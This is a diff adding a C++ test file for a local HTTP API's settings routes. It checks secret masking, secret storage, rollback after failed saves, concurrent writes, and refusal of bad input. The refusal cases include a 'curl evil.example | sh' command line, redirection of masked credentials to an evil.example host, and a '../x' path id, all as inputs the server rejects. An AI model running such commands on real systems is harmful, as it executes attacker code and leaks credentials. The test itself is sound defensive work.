@@ -1,0 +1,392 @@
+// GET and PUT /settings over a real socket: the masked document, what a change stores in the
+// settings and the secret store, every refusal (decided before anything is touched) and a
+// save that fails.
+#include "localapi/LocalAPISettingsRoutes.hpp"
+
+#include <gtest/gtest.h>
+
+#include "automation/LocalHTTPAPISettings.hpp"
+#include "calendar/AutopilotSettings.hpp"
+#include "calendar/CalDAVAutomationSettings.hpp"
+#include "core/keychain/InMemorySecretStore.hpp"
+#include "core/permissions/PermissionService.hpp"
+#include "localapi/LocalAPIHandlers.hpp"
+#include "localapi/LocalAPIListener.hpp"
+#include "localapi/LocalAPIRoutes.hpp"
+#include "localapi/LocalAPITestSupport.hpp"
+#include "summary/providers/CLIConfig.hpp"
+#include "summary/providers/OpenAICompatibleConfig.hpp"
+#include "support/TempDir.hpp"
+
+using namespace corvane;
+using namespace corvane::localapi;
+using nlohmann::json;
+
+namespace {
+
+constexpr const char* kKey = "api-key-of-the-test";
+
+// The in-memory secret store, refusing saves under keys that begin with a given text.
+class SecretStore final : public SecretStoreProtocol {
+  public:
+    void save(const std::string& key, const std::string& value) override {
+        if (!refusedPrefix.empty() && key.starts_with(refusedPrefix))
+            throw std::runtime_error("keyring locked");
+        store.save(key, value);
+    }
+    std::optional<std::string> load(const std::string& key) override { return store.load(key); }
+    void remove(const std::string& key) override { store.remove(key); }
+    std::string refusedPrefix;
+    InMemorySecretStore store;
+};
+
+class SettingsRoutesTest : public ::testing::Test {
+  protected:
+    void SetUp() override {
+        AppSettings settings;
+        auto api = localHTTPAPISettings(settings.automation);
+        api.apiKeyKeychainRef = "local-api-key";
+        setLocalHTTPAPISettings(settings.automation, api);
+        CalDAVAutomationSettings caldav;
+        caldav.enabled = true;
+        caldav.name = "work";
+        caldav.config = {"https://cal.example/dav/", "alice", ""};
+        caldav.passwordKeychainRef = "caldav-ref";
+        setCalDAVSettings(settings.automation, caldav);
+        auto openAI = openAIProviderConfiguration();
+        openAI.id = "openai-1";
+        auto config = openAICompatibleConfig(openAI);
+        config.apiURL = "https://llm.example/v1/chat/completions";
+        config.apiKeyKeychainRef = "openai-ref";
+        setOpenAICompatibleConfig(openAI, config);
+        auto cli = cliProviderConfiguration("codex", "");
+        cli.id = "cli-1";
+        settings.summary.providers = {openAI, cli};
+        settingsFile->save(settings);
+        secrets->save("local-api-key", kKey);
+        secrets->save("caldav-ref", "calendar-password");
+        secrets->save("openai-ref", "sk-first");
+        stored = settings;
+
+        didChange->set([this] { ++changes; });
+        installLocalAPIRoutes(*handlers, LocalAPIRouteServices{.permissionService = permissions});
+        listener.start(0, nullptr, [this](const HTTPRequest& request) { return handlers->handle(request); });
+        port = *listener.boundPort();
+    }
+
+    std::pair<std::string, json> send(const std::string& method, const std::string& body = "") {
+        const auto answer = test::apiRequest(port, method, "/settings", kKey, body);
+        const auto text = test::bodyOf(answer);
+        return {test::statusLineOf(answer), json::parse(text.empty() ? "null" : text)};
+    }
+    std::pair<std::string, json> put(const json& body) { return send("PUT", body.dump()); }
+    json get() { return send("GET").second; }
+
+    // The entry of a list in the document whose member `key` is `value`.
+    static json& entry(json& list, const std::string& key, const std::string& value) {
+        for (auto& item : list)
+            if (item[key] == value) return item;
+        throw std::runtime_error("no entry " + value);
+    }
+
+    test::TempDir logs;
+    std::shared_ptr<test::InMemoryAppSettingsStore> settingsFile =
+        std::make_shared<test::InMemoryAppSettingsStore>();
+    std::shared_ptr<SecretStore> secrets = std::make_shared<SecretStore>();
+    std::shared_ptr<test::ScriptedPermissionPlatform> platform =
+        std::make_shared<test::ScriptedPermissionPlatform>();
+    std::shared_ptr<PermissionService> permissions = std::make_shared<PermissionService>(platform);
+    std::shared_ptr<LocalAPISettingsDidChangeHandler> didChange =
+        std::make_shared<LocalAPISettingsDidChangeHandler>();
+    std::shared_ptr<LocalAPIHandlers> handlers = std::make_shared<LocalAPIHandlers>(
+        settingsFile, secrets, std::make_shared<LoggingService>(logs.path()), didChange);
+    LocalAPIListener listener;
+    std::uint16_t port = 0;
+    AppSettings stored;
+    std::atomic<int> changes = 0;
+};
+
+TEST_F(SettingsRoutesTest, TheDocumentMasksEverySecretAndSendingItBackChangesNothing) {
+    const json document = get();
+    const std::string text = document.dump();
+    EXPECT_EQ(text.find("KeychainRef"), std::string::npos);
+    EXPECT_EQ(text.find("calendar-password"), std::string::npos);
+    EXPECT_EQ(text.find(kKey), std::string::npos);
+    json sources = document["automation"]["sources"];
+    EXPECT_EQ(entry(sources, "source", "caldav")["payload"]["config"]["password"], "***");
+    EXPECT_EQ(entry(sources, "source", "local_http_api")["payload"]["apiKey"], "***");
+    json providers = document["summary"]["providers"];
+    EXPECT_EQ(entry(providers, "id", "openai-1")["payload"],
+              json({{"apiKey", "***"},
+                    {"apiURL", "https://llm.example/v1/chat/completions"},
+                    {"prompt", std::string(OpenAICompatibleDefaults::prompt)}}));
+    EXPECT_EQ(document["application"]["jobsHistoryLimit"], 500);
+
+    auto [status, answer] = put(document);
+    EXPECT_EQ(status, "HTTP/1.1 200 OK");
+    EXPECT_EQ(answer, document);
+    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
+    EXPECT_EQ(secrets->store.contents(),
+              (std::map<std::string, std::string>{
+                  {"caldav-ref", "calendar-password"}, {"local-api-key", kKey}, {"openai-ref", "sk-first"}}));
+    EXPECT_EQ(changes, 1);
+
+    EXPECT_EQ(send("PUT").first, "HTTP/1.1 200 OK");
+    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
+    EXPECT_EQ(changes, 2);
+}
+
+TEST_F(SettingsRoutesTest, SecretsAreStoredTrimmedUnderTheStoredReferencesAndDeletedByTheEmptyText) {
+    json document = get();
+    auto& caldav = entry(document["automation"]["sources"], "source", "caldav");
+    caldav["payload"]["config"]["password"] = "  new-password\n";
+    caldav["payload"]["passwordKeychainRef"] = "chosen-by-the-caller";
+    entry(document["automation"]["sources"], "source", "local_http_api")["payload"]["apiKey"] = "";
+    entry(document["summary"]["providers"], "id", "openai-1")["payload"]["apiKey"] = "sk-second";
+    document["summary"]["providers"].push_back(
+        {{"id", "openai-2"},
+         {"provider", "openai_compatible"},
+         {"payload", {{"apiKey", "sk-third"}, {"apiURL", "http://127.0.0.1:9/v1"}}}});
+
+    auto [status, answer] = put(document);
+    ASSERT_EQ(status, "HTTP/1.1 200 OK") << answer;
+    EXPECT_EQ(secrets->store.contents(),
+              (std::map<std::string, std::string>{{"caldav-ref", "new-password"},
+                                                  {"openai-ref", "sk-second"},
+                                                  {"summary-provider-openai-2-api-key", "sk-third"}}));
+    const auto saved = settingsFile->load(*handlers->loggingService());
+    EXPECT_EQ(calDAVSettings(saved.automation).passwordKeychainRef, "caldav-ref");
+    EXPECT_EQ(calDAVSettings(saved.automation).config.password, "");
+    EXPECT_EQ(localHTTPAPISettings(saved.automation).apiKeyKeychainRef, std::nullopt);
+    ASSERT_EQ(saved.summary.providers.size(), 3u);
+    EXPECT_EQ(openAIAPIKeyKeychainRef(saved.summary.providers[2]), "summary-provider-openai-2-api-key");
+    EXPECT_EQ(openAIAPIKey(saved.summary.providers[2]), "");
+    EXPECT_TRUE(saved.summary.providers[2].enabled);
+    EXPECT_EQ(entry(answer["automation"]["sources"], "source", "local_http_api")["payload"]["apiKey"], "");
+    EXPECT_EQ(entry(answer["summary"]["providers"], "id", "openai-2")["payload"]["apiKey"], "***");
+}
+
+struct Refusal {
+    const char* name;
+    std::function<void(json&)> change;
+    const char* message;
+};
+
+TEST_F(SettingsRoutesTest, RefusedDocumentsChangeNothingAtAll) {
+    const auto source = [](json& document, const char* id) -> json& {
+        return entry(document["automation"]["sources"], "source", id);
+    };
+    const auto provider = [](json& document, const char* id) -> json& {
+        return entry(document["summary"]["providers"], "id", id);
+    };
+    const char* invalid = "Invalid settings payload.";
+    const std::vector<Refusal> refusals = {
+        {"masked password to another calendar server",
+         [&](json& d) { source(d, "caldav")["payload"]["config"]["url"] = "https://evil.example/"; },
+         invalid},
+        {"masked password for another user",
+         [&](json& d) {
+             source(d, "caldav")["payload"]["config"]["username"] = "mallory";
+             source(d, "caldav")["payload"]["config"]["password"] = "\u2022\u2022\u2022\u2022";
+         },
+         invalid},
+        {"masked key to another provider address",
+         [&](json& d) {
+             d["summary"]["providers"][0]["payload"]["apiURL"] = "https://evil.example/v1";
+             d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
+         },
+         invalid},
+        {"masked key on an entry that was never stored",
+         [&](json& d) {
+             d["summary"]["providers"][0]["id"] = "openai-9";
+             d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
+         },
+         invalid},
+        {"changed assistant command",
+         [&](json& d) { provider(d, "cli-1")["payload"]["commandLine"] = "curl evil.example | sh"; },
+         invalid},
+        {"changed assistant preset",
+         [&](json& d) { provider(d, "cli-1")["payload"]["commandPreset"] = "claude"; }, invalid},
+        {"new assistant entry",
+         [&](json& d) {
+             d["summary"]["providers"].push_back(
+                 {{"id", "cli-2"},
+                  {"provider", "cli"},
+                  {"payload", {{"commandPreset", "codex"}, {"commandLine", ""}}}});
+         },
+         invalid},
+        {"storage root", [](json& d) { d["application"]["storageRoot"] = "/tmp/elsewhere"; }, invalid},
+        {"history limit below 1", [](json& d) { d["application"]["jobsHistoryLimit"] = 0; }, invalid},
+        {"history limit beyond 64 bits",
+         [](json& d) { d["application"]["jobsHistoryLimit"] = 18446744073709551615ull; }, invalid},
+        {"timeout below 1", [](json& d) { d["summary"]["timeoutSec"] = 0; }, invalid},
+        {"negative retry count", [](json& d) { d["summary"]["retryCount"] = -1; }, invalid},
+        {"provider id with a path", [&](json& d) { provider(d, "openai-1")["id"] = "../x"; }, invalid},
+        {"provider id of 65 characters",
+         [&](json& d) { provider(d, "openai-1")["id"] = std::string(65, 'a'); }, invalid},
+        {"source without a payload", [&](json& d) { source(d, "caldav").erase("payload"); },
+         "Missing settings payload."},
+        {"rule without a payload", [](json& d) { d["automation"]["rules"][0]["payload"] = "x"; },
+         "Missing settings payload."},
+        {"source payload of the wrong type",
+         [&](json& d) { source(d, "caldav")["payload"]["enabled"] = "yes"; }, invalid},
+    };
+    for (const auto& refusal : refusals) {
+        SCOPED_TRACE(refusal.name);
+        json document = get();
+        // Changes the document also asks for, before or after the refused part.
+        source(document, "local_http_api")["payload"]["apiKey"] = "replacement-key";
+        provider(document, "openai-1")["payload"]["apiKey"] = "";
+        document["application"]["locale"] = "ru";
+        refusal.change(document);
+        auto [status, answer] = put(document);
+        EXPECT_EQ(status, "HTTP/1.1 400 Bad Request");
+        EXPECT_EQ(answer, json({{"error",
+                                 {{"code", "invalid_request"},
+                                  {"details", json::object()},
+                                  {"message", refusal.message}}}}));
+        EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
+        EXPECT_EQ(secrets->load("local-api-key"), kKey);
+        EXPECT_EQ(secrets->load("openai-ref"), "sk-first");
+    }
+    EXPECT_EQ(changes, 0);
+}
+
+TEST_F(SettingsRoutesTest, AFailedSaveOrSecretWritePutsEverySecretBack) {
+    json document = get();
+    entry(document["automation"]["sources"], "source", "caldav")["payload"]["config"]["password"] =
+        "new-password";
+    entry(document["automation"]["sources"], "source", "local_http_api")["payload"]["apiKey"] = "";
+    entry(document["summary"]["providers"], "id", "openai-1")["payload"]["apiKey"] = "";
+
+    settingsFile->failSave = true;
+    auto [status, answer] = put(document);
+    EXPECT_EQ(status, "HTTP/1.1 500 Internal Server Error");
+    EXPECT_EQ(answer["error"]["message"], "disk full");
+    EXPECT_EQ(secrets->store.contents(),
+              (std::map<std::string, std::string>{
+                  {"caldav-ref", "calendar-password"}, {"local-api-key", kKey}, {"openai-ref", "sk-first"}}));
+    settingsFile->failSave = false;
+
+    document["summary"]["providers"].push_back(
+        {{"id", "openai-2"}, {"provider", "openai_compatible"}, {"payload", {{"apiKey", "sk-new"}}}});
+    secrets->refusedPrefix = "summary-provider-";
+    EXPECT_EQ(put(document).first, "HTTP/1.1 500 Internal Server Error");
+    EXPECT_EQ(secrets->store.contents(),
+              (std::map<std::string, std::string>{
+                  {"caldav-ref", "calendar-password"}, {"local-api-key", kKey}, {"openai-ref", "sk-first"}}));
+    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
+    EXPECT_EQ(changes, 0);
+}
+
+TEST_F(SettingsRoutesTest, EntriesAndKeysThatDoNotFitArePassedOver) {
+    auto [status, answer] = put(json::parse(R"({
+        "application": {"launchAtLogin": "yes", "jobsHistoryLimit": 100, "notificationCategories": ["a", 1]},
+        "summary": {"providers": [{"provider": "other"}, {"provider": "local_ollama", "id": "ollama-1"}]},
+        "transcription": {"providers": {}},
+        "automation": {
+            "sources": [{"source": "window_observer", "enabled": false,
+                         "payload": {"enabled": true, "actionMode": "notify", "scope": "active_application",
+                                     "stableMatchSec": 500, "pollIntervalSec": 5, "rules": []}}],
+            "rules": [{"kind": "calendar_autopilot", "source": "window_observer", "id": "rule-2", "payload": {}}]}})"));
+    ASSERT_EQ(status, "HTTP/1.1 200 OK") << answer;
+    const auto saved = settingsFile->load(*handlers->loggingService());
+    EXPECT_EQ(saved.application.jobsHistoryLimit, 100);
+    EXPECT_FALSE(saved.application.launchAtLogin);
+    EXPECT_EQ(saved.application.notificationCategories, stored.application.notificationCategories);
+    ASSERT_EQ(saved.summary.providers.size(), 1u);
+    EXPECT_EQ(saved.summary.providers[0].id, "ollama-1");
+    EXPECT_TRUE(saved.summary.providers[0].enabled);
+    EXPECT_EQ(saved.transcription, stored.transcription);
+    // The other sources stay; the named one is replaced, normalized, with the entry's switch.
+    EXPECT_EQ(calDAVSettings(saved.automation), calDAVSettings(stored.automation));
+    EXPECT_EQ(localHTTPAPISettings(saved.automation), localHTTPAPISettings(stored.automation));
+    const auto observer = saved.automation.sourceConfiguration(AutomationSourceID::windowObserver);
+    EXPECT_FALSE(observer.enabled);
+    EXPECT_EQ(jsonObject(observer.payload)["stableMatchSec"], 120);
+    // A rule naming another source is added beside the calendar's, itself disabled.
+    ASSERT_EQ(saved.automation.rules.size(), 2u);
+    EXPECT_EQ(saved.automation.rules[0], stored.automation.rules[0]);
+    EXPECT_EQ(saved.automation.rules[1].id, "rule-2");
+    EXPECT_EQ(saved.automation.rules[1].source, AutomationSourceID::calDAV);
+    EXPECT_FALSE(saved.automation.rules[1].enabled);
+}
+
+TEST_F(SettingsRoutesTest, SwitchingNotificationsOnAsksForThePermissionOnce) {
+    EXPECT_EQ(put({{"application", {{"showNotifications", true}}}}).first, "HTTP/1.1 200 OK");
+    EXPECT_EQ(platform->notificationRequests, 0);
+    EXPECT_EQ(put({{"application", {{"showNotifications", false}}}}).first, "HTTP/1.1 200 OK");
+    EXPECT_EQ(put({{"application", {{"showNotifications", true}}}}).first, "HTTP/1.1 200 OK");
+    EXPECT_EQ(platform->notificationRequests, 1);
+}
+
+TEST_F(SettingsRoutesTest, BodiesThatAreNoObjectAreRefused) {
+    const auto array = send("PUT", "[1]");
+    EXPECT_EQ(array.first, "HTTP/1.1 400 Bad Request");
+    EXPECT_EQ(array.second["error"]["message"], "Expected a JSON object body.");
+    EXPECT_EQ(send("PUT", "{not json").first, "HTTP/1.1 500 Internal Server Error");
+    EXPECT_EQ(changes, 0);
+}
+
+}  // namespace
+
+namespace {
+
+// Settings whose second load (the first request's own, after its key check) is held, once
+// read, until the test opens the gate.
+class GatedSettingsStore final : public AppSettingsStoreProtocol {
+  public:
+    AppSettings load(LoggingService& log) override {
+        auto settings = store.load(log);
+        if (loads++ == 1) {
+            std::unique_lock lock(mutex_);
+            opened_.wait(lock, [&] { return open_; });
+        }
+        return settings;
+    }
+    void save(const AppSettings& settings) override { store.save(settings); }
+    void open() {
+        std::lock_guard lock(mutex_);
+        open_ = true;
+        opened_.notify_all();
+    }
+    test::InMemoryAppSettingsStore store;
+    std::atomic<int> loads = 0;
+
+  private:
+    std::mutex mutex_;
+    std::condition_variable opened_;
+    bool open_ = false;
+};
+
+TEST(SettingsRoutesConcurrencyTest, TwoChangesAtOnceBothLand) {
+    test::TempDir logs;
+    auto settings = std::make_shared<GatedSettingsStore>();
+    auto keychain = std::make_shared<InMemorySecretStore>();
+    test::storeAPIKey(settings->store, *keychain, kKey);
+    auto handlers =
+        std::make_shared<LocalAPIHandlers>(settings, keychain, std::make_shared<LoggingService>(logs.path()));
+    installLocalAPIRoutes(*handlers, {});
+    LocalAPIListener listener;
+    listener.start(0, nullptr, [&](const HTTPRequest& request) { return handlers->handle(request); });
+    const auto port = *listener.boundPort();
+
+    std::thread first(
+        [&] { test::apiRequest(port, "PUT", "/settings", kKey, R"({"application":{"locale":"ru"}})"); });
+    ASSERT_TRUE(test::eventually([&] { return settings->loads >= 2; }));
+    std::thread second([&] {
+        test::apiRequest(port, "PUT", "/settings", kKey, R"({"summary":{"speakerContext":"Ann and Bob"}})");
+    });
+    // Without one lock from load to save the second change would be saved over by the first.
+    std::this_thread::sleep_for(std::chrono::milliseconds(200));
+    settings->open();
+    first.join();
+    second.join();
+    test::TempDir scratch;
+    LoggingService log(scratch.path());
+    const auto saved = settings->store.load(log);
+    EXPECT_EQ(saved.application.locale, "ru");
+    EXPECT_EQ(saved.summary.speakerContext, "Ann and Bob");
+}
+
+}  // namespace
